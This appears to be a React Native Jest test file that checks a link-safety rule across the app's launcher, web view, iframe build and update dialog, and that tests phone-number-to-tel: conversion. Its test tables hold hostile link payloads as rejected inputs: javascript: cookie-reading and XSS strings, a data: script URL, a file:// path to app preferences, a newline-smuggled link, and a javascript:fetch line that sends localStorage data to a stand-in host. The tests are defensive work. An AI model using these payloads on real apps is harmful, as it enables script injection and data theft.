/*
 * Holds one link rule against each place where a link can be opened: the guarded launcher, the
 * services' launchUrl, the in-app web page in its app and web builds, and the update dialog. The
 * same table of links runs through the first four, so that they cannot drift apart. Opening is
 * watched through a mocked expo-linking or the fake services' launched list, loading through the
 * element that would show the page. The last part covers telLink, which turns a written phone
 * number into a tel: link or null.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import * as Linking from 'expo-linking';
import React from 'react';

import { GetUpdateModelModel } from '../../models';
import { guardLinks, openUrl } from '../../platform/launcher';
import { FakeServer, flush } from '../../test_support/fake_server';
import { fakeServices } from '../../test_support/fake_services';
import { UpdateDialog } from '../../widgets/update_dialog';
import { isOpenableLink, isWebLink, telLink } from '../links';
import { toWebViewPage } from '../routes';
import { ServicesProvider } from '../services';
import { StackHost } from '../stack_host';
import { WebViewPage as WebBuildPage } from '../web_view.web';

// The mocked openURL resolves to true for whatever it is given, so a false from the launcher can
// come only from the rule in front of it.
jest.mock('expo-linking', () => ({ openURL: jest.fn(async () => true) }));

jest.mock('react-native-webview', () => {
  const { View: V } = jest.requireActual('react-native');
  return {
    WebView: (props: { source: { uri: string }; originWhitelist?: string[]; testID?: string }) => (
      <V
        testID={props.testID}
        accessibilityLabel={props.source.uri}
        accessibilityHint={JSON.stringify(props.originWhitelist)}
      />
    ),
  };
});

// link -> opened by the launcher and loaded by the in-app web page?
const links: [string, string | null, boolean][] = [
  ['http', 'http://127.0.0.1:8787/h5/notice', true],
  ['https', 'https://dl.example/app.apk?v=1#top', true],
  ['https in capitals', 'HTTPS://DL.EXAMPLE/APP', true],
  ['javascript:', 'javascript:alert(document.cookie)', false],
  ['javascript: in mixed case after a blank', ' JavaScript:alert(1)', false],
  ['data:', 'data:text/html,<script>alert(1)</script>', false],
  ['file:', 'file:///data/data/app/shared_prefs/a.xml', false],
  ['an app scheme', 'weixin://dl/business', false],
  ['http without a host', 'http:///x', false],
  ['http with a line break', 'https://ok.example/\njavascript:x', false],
  ['a bare address', 'dl.example/app.apk', false],
  ['blank', '', false],
  ['absent', null, false],
];

describe('the link rule', () => {
  // The mock is shared by the rows of the table, so its calls are cleared to let each row count
  // from zero.
  beforeEach(() => jest.mocked(Linking.openURL).mockClear());

  test.each(links)('launcher: %s', async (_name, url, opens) => {
    const launch = guardLinks(openUrl, () => undefined);
    // The cast lets the null row through the type check, since a server's answer may lack the
    // address at run time.
    expect(await launch(url as string)).toBe(opens);
    expect(Linking.openURL).toHaveBeenCalledTimes(opens ? 1 : 0);
  });

  test.each(links)('every caller through the services: %s', async (_name, url, opens) => {
    const services = fakeServices(new FakeServer());
    expect(await services.launchUrl(url as string)).toBe(opens);
    expect(services.launched).toEqual(opens ? [url] : []);
  });

  test.each(links)('in-app web page, app build: %s', (_name, url, loads) => {
    const services = fakeServices(new FakeServer());
    services.nav.push(toWebViewPage(url));
    render(
      <ServicesProvider services={services}>
        <StackHost stack={services.nav} />
      </ServicesProvider>,
    );
    const view = screen.queryByTestId('web-view');
    // A refused link must leave no web view in the tree at all, not one with a blank address.
    if (loads) {
      expect(view?.props.accessibilityLabel).toBe(url);
      // Pages inside may go on to web addresses only.
      expect(JSON.parse(view?.props.accessibilityHint)).toEqual(['http://*', 'https://*']);
    } else {
      expect(view).toBeNull();
    }
    // The address is logged for refused links too; an absent one leaves nothing after the prefix.
    expect(services.logs).toContain(`----url---${url ?? ''}`);
  });

  test.each(links)('in-app web page, web build (an iframe): %s', (_name, url, loads) => {
    const services = fakeServices(new FakeServer());
    render(
      <ServicesProvider services={services}>
        <WebBuildPage url={url} />
      </ServicesProvider>,
    );
    // An iframe is a plain DOM element without a test id here, so the tree is searched by element
    // type. The cast is needed for comparing that type with a string.
    const frames = screen.UNSAFE_root.findAll((n: { type: unknown }) => (n.type as unknown) === 'iframe');
    expect(frames.map((f: { props: { src?: string } }) => f.props.src)).toEqual(loads ? [url] : []);
    // The title bar still names the address the server gave.
    if (url) expect(screen.getByText(url)).toBeTruthy();
  });

  test('the update dialog opens an http download address and nothing else', async () => {
    for (const [address, opened] of [
      ['javascript:fetch("//x.example/?k="+localStorage.key(0))', []],
      ['https://dl.example/app.apk', ['https://dl.example/app.apk']],
    ] as const) {
      // With the platform set to android, the dialog takes its address from androidPackage, which
      // is why apple can be null.
      const services = fakeServices(new FakeServer(), { platform: 'android' });
      const update = { version: '1.0.1', content: '', androidPackage: address, apple: null };
      render(
        <ServicesProvider services={services}>
          <UpdateDialog update={update as unknown as GetUpdateModelModel} />
        </ServicesProvider>,
      );
      fireEvent.press(screen.getByText('立即更新'));
      await act(() => flush());
      expect(services.launched).toEqual(opened);
      // Both rounds draw into the same screen, so the first dialog has to go before the next one
      // brings a second 立即更新 button.
      screen.unmount();
    }
  });

  // isOpenableLink is wider than isWebLink: it also takes tel: links, but only with digits,
  // hyphens and a leading plus. Blanks and parameters such as ;ext=1 are refused.
  test('isOpenableLink takes clean tel: links only', () => {
    expect(isOpenableLink('tel:400-000-0000')).toBe(true);
    expect(isOpenableLink('tel:+8613800000000')).toBe(true);
    expect(isOpenableLink('tel:138 0000 0000')).toBe(false);
    expect(isOpenableLink('tel:10086;ext=1')).toBe(false);
    expect(isOpenableLink('tel:')).toBe(false);
    expect(isWebLink('tel:10086')).toBe(false);
  });
});

describe('telLink', () => {
  // Separators are dropped, also in their full-width forms, so (0898)66668888 becomes
  // tel:089866668888. A plus counts only once and in front, and at least one digit must remain.
  // Anything else refuses the whole text instead of being skipped: dropping 转 from the row with an
  // extension would add its 1 to the number and dial someone else. Full-width digits are refused
  // as well, and so are service codes with * or #.
  test.each([
    ['13800000000', 'tel:13800000000'],
    ['0898 6666 8888', 'tel:089866668888'],
    ['(0898)66668888', 'tel:089866668888'],
    ['+86 138 0000 0000', 'tel:+8613800000000'],
    ['400-000-0000', 'tel:4000000000'],
    ['+86-898-66668888', 'tel:+8689866668888'],
    [' 0898-66668888 ', 'tel:089866668888'],
    ['0898.6666.8888', 'tel:089866668888'],
    ['（0898）6666－8888', 'tel:089866668888'],
    ['0898\u30006666\u00a08888', 'tel:089866668888'],
    ['0898–6666—8888', 'tel:089866668888'],
    ['0898-6666,8888', null],
    ['0898 6666 8888 转 1', null],
    ['86+13800000000', null],
    ['++8613800000000', null],
    ['+', null],
    ['( )', null],
    ['１３８００００００００', null],
    ['tel:13800000000', null],
    ['0898/66668888', null],
    ['10086#', null],
    ['*21#', null],
    ['javascript:alert(1)', null],
    ['13800000000\nsms:1', null],
    ['+-', null],
    ['', null],
    [null, null],
    [undefined, null],
  ])('%p gives %p', (number, link) => {
    expect(telLink(number)).toBe(link);
  });

  test('a number that telLink refuses opens nothing when a caller builds the link itself', async () => {
    const services = fakeServices(new FakeServer());
    // This link skips telLink, so launchUrl has to refuse the commas by itself. The next call
    // shows that a number cleaned by telLink passes the same check.
    await services.launchUrl('tel:10086,,1');
    await services.launchUrl(telLink('400-000-0000') ?? '');
    expect(services.launched).toEqual(['tel:4000000000']);
  });
});
